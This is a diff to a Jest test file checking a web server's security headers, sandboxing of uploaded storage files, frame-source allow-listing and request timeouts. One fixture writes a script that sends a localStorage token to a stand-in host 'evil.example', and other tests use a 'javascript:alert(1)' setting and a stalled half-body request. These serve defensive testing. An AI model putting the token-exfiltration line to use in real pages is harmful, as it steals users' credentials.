@@ -1,11 +1,12 @@
 /** @jest-environment node */
 import { mkdirSync, mkdtempSync, symlinkSync, writeFileSync } from 'node:fs';
-import { createServer } from 'node:net';
+import { connect, createServer } from 'node:net';
 import { tmpdir } from 'node:os';
 import { join } from 'node:path';
 import { brotliDecompressSync, gunzipSync } from 'node:zlib';
 
-import { listen } from './listen';
+import { listen, requestTimeouts } from './listen';
+import { frameSources } from './policy';
 import { makeServer } from './testing';
 import { chooseEncoding } from './files';
 
@@ -33,13 +34,18 @@ function fixture() {
     '<svg xmlns="http://www.w3.org/2000/svg"><script>1</script></svg>',
   );
   writeFileSync(join(storage, 'covers', 'cover.png'), 'png bytes');
+  writeFileSync(join(storage, 'covers', 'clip.mp4'), 'mp4 bytes');
+  writeFileSync(join(storage, 'covers', 'evil.js'), 'fetch("//evil.example/" + localStorage.token);');
+  writeFileSync(join(storage, 'covers', 'evil.mjs'), 'export const token = localStorage.token;');
+  writeFileSync(join(storage, 'covers', 'evil.wasm'), '\0asm');
   writeFileSync(join(storage, 'covers', 'notes.pdf'), '%PDF-1.4 bytes');
   writeFileSync(join(outside, 'secret.txt'), 'not for the web');
   symlinkSync(join(outside, 'secret.txt'), join(storage, 'covers', 'link.png'));
   symlinkSync(outside, join(storage, 'linked'));
   symlinkSync(join(outside, 'secret.txt'), join(dist, 'leak.js'));
   symlinkSync(outside, join(dist, 'assets'));
-  return makeServer({ distDir: dist, storageDir: storage }).app;
+  const frames = frameSources({ youtubeDomain: 'youtube.com', youtubeShortDomain: 'youtu.be' });
+  return makeServer({ distDir: dist, storageDir: storage, frames }).app;
 }
 
 describe('files from disk', () => {
@@ -75,13 +81,14 @@ describe('hosting headers', () => {
       expect(response.headers.get('x-content-type-options')).toBe('nosniff');
       const policy = response.headers.get('content-security-policy') ?? '';
       for (const directive of [
-        "script-src 'self'",
+        'script-src http://localhost/_expo/static/js/',
         "style-src 'self' 'unsafe-inline'",
         "img-src 'self' https: data: blob:",
         "media-src 'self' https: data: blob:",
         "connect-src 'self'",
-        "worker-src 'self' blob:",
-        'frame-src https:',
+        'worker-src http://localhost/sw.js blob:',
+        "frame-src 'self' https://youtube.com https://www.youtube.com https://youtu.be https://www.youtu.be " +
+          'https://www.youtube-nocookie.com',
         "object-src 'none'",
         "base-uri 'none'",
         "frame-ancestors 'self'",
@@ -125,12 +132,17 @@ describe('hosting headers', () => {
   });
 
   it.each([
-    ['an HTML page', '/storage/covers/page.html', 'attachment'],
-    ['an SVG picture', '/storage/covers/logo.svg', 'attachment'],
-    ['a PNG picture', '/storage/covers/cover.png', null],
-  ])('sends %s from storage sandboxed, away from the app', async (_, path, disposition) => {
+    ['an HTML page', '/storage/covers/page.html', 'text/html; charset=utf-8', 'attachment'],
+    ['an SVG picture', '/storage/covers/logo.svg', 'image/svg+xml; charset=utf-8', 'attachment'],
+    ['a script', '/storage/covers/evil.js', 'text/plain; charset=utf-8', 'attachment'],
+    ['a module', '/storage/covers/evil.mjs', 'text/plain; charset=utf-8', 'attachment'],
+    ['WebAssembly', '/storage/covers/evil.wasm', 'text/plain; charset=utf-8', 'attachment'],
+    ['a PNG picture', '/storage/covers/cover.png', 'image/png', null],
+    ['a video', '/storage/covers/clip.mp4', 'video/mp4', null],
+  ])('sends %s (%s) from storage sandboxed as %s, away from the app', async (_, path, type, disposition) => {
     const response = await app.request(path);
     expect(response.status).toBe(200);
+    expect(response.headers.get('content-type')).toBe(type);
     expect(response.headers.get('content-security-policy')).toMatch(/^sandbox; default-src 'none'/);
     expect(response.headers.get('content-disposition')).toBe(disposition);
     expect(response.headers.get('x-content-type-options')).toBe('nosniff');
@@ -149,12 +161,27 @@ describe('hosting headers', () => {
     const response = await makeServer({ distDir: root }).app.request('/');
     // echo -n 'start()' | openssl dgst -sha256 -binary | base64
     expect(response.headers.get('content-security-policy')).toContain(
-      "script-src 'self' 'sha256-DIm7WJS6ZKDYe5qFLPy+h4JFI9Bol5QmYC57mt3Fb00='",
+      "script-src http://localhost/_expo/static/js/ 'sha256-DIm7WJS6ZKDYe5qFLPy+h4JFI9Bol5QmYC57mt3Fb00='",
     );
   });
 
-  it('marks API replies nosniff', async () => {
-    const response = await app.request('/api/courses/public');
+  it.each([
+    ['a public list', 'GET', '/api/courses/public', {}, 200],
+    ['a refused token', 'GET', '/api/dashboard-data', { Authorization: 'Bearer nope' }, 401],
+    ['a body that is not JSON', 'POST', '/api/login', { 'Content-Type': 'application/json' }, 400],
+    ['an unknown path', 'GET', '/api/no/such/path', {}, 404],
+    ['the bare prefix', 'GET', '/api', {}, 404],
+    [
+      'a CORS preflight',
+      'OPTIONS',
+      '/api/login',
+      { Origin: 'https://a.example', 'Access-Control-Request-Method': 'POST' },
+      204,
+    ],
+  ])('marks API replies nosniff and never stored: %s', async (_, method, path, headers, status) => {
+    const response = await app.request(path, { method, headers, body: method === 'POST' ? '{' : undefined });
+    expect(response.status).toBe(status);
+    expect(response.headers.get('cache-control')).toBe('no-store');
     expect(response.headers.get('x-content-type-options')).toBe('nosniff');
   });
 
@@ -168,7 +195,92 @@ describe('hosting headers', () => {
   });
 });
 
+describe('the app policy', () => {
+  const youtube = { youtubeDomain: 'youtube.com', youtubeShortDomain: 'youtu.be' };
+  const youtubeSources = [
+    'https://youtube.com',
+    'https://www.youtube.com',
+    'https://youtu.be',
+    'https://www.youtu.be',
+    'https://www.youtube-nocookie.com',
+  ];
+
+  it.each([
+    ['the defaults', youtube, ["'self'", ...youtubeSources]],
+    [
+      'a site root and a meeting server of their own',
+      { ...youtube, siteRoot: 'https://niveral.example/', meetingOrigin: 'https://meet.example:8443/rooms' },
+      ["'self'", 'https://niveral.example', 'https://meet.example:8443', ...youtubeSources],
+    ],
+    [
+      'YouTube domains written as addresses',
+      { youtubeDomain: 'https://www.youtube.com/', youtubeShortDomain: 'youtu.be/x' },
+      ["'self'", ...youtubeSources],
+    ],
+    [
+      'settings that name no https host',
+      {
+        youtubeDomain: 'https:',
+        youtubeShortDomain: '*',
+        siteRoot: 'http://niveral.example',
+        meetingOrigin: 'javascript:alert(1)',
+      },
+      ["'self'", 'https://www.youtube-nocookie.com'],
+    ],
+  ])('frames only the trusted hosts with %s', (_, settings, sources) => {
+    expect(frameSources(settings)).toEqual(sources);
+  });
+
+  it.each([
+    [
+      'http://127.0.0.1:8080/',
+      'script-src http://127.0.0.1:8080/_expo/static/js/',
+      'worker-src http://127.0.0.1:8080/sw.js blob:',
+    ],
+    [
+      'https://niveral.example/tests',
+      'script-src https://niveral.example/_expo/static/js/',
+      'worker-src https://niveral.example/sw.js blob:',
+    ],
+  ])('names the build scripts on the origin asked for, %s', async (url, scripts, workers) => {
+    const response = await fixture().request(url);
+    const directives = (response.headers.get('content-security-policy') ?? '').split('; ');
+    expect(directives).toEqual(expect.arrayContaining([scripts, workers]));
+  });
+});
+
 describe('listening', () => {
+  it('gives a client 30 s for its headers and its whole request', async () => {
+    expect(requestTimeouts).toMatchObject({ headersMs: 30_000, requestMs: 30_000 });
+    const { server } = await listen(() => new Response('hi'), 0, '127.0.0.1');
+    try {
+      expect(server).toMatchObject({ headersTimeout: 30_000, requestTimeout: 30_000 });
+    } finally {
+      server.close();
+    }
+  });
+
+  it('lets go of a client that sends half a body and waits', async () => {
+    const timeouts = { headersMs: 300, requestMs: 300, checkEveryMs: 50 };
+    const echo = async (request: Request) => new Response(await request.text());
+    const { server, port } = await listen(echo, 0, '127.0.0.1', timeouts);
+    try {
+      const started = Date.now();
+      const answer = await new Promise<string>((resolve) => {
+        const socket = connect(port, '127.0.0.1', () => {
+          socket.write('POST /api/login HTTP/1.1\r\nHost: x\r\nContent-Length: 100\r\n\r\n{"identifier":');
+        });
+        let received = '';
+        socket.on('data', (chunk) => (received += chunk.toString()));
+        socket.on('close', () => resolve(received));
+      });
+      expect(answer).toMatch(/^HTTP\/1\.1 408/);
+      expect(Date.now() - started).toBeLessThan(3_000);
+    } finally {
+      server.close();
+    }
+  });
+
   it('says in one sentence that the port is taken', async () => {
     const busy = createServer();
     await new Promise<void>((resolve) => busy.listen(0, '127.0.0.1', resolve));
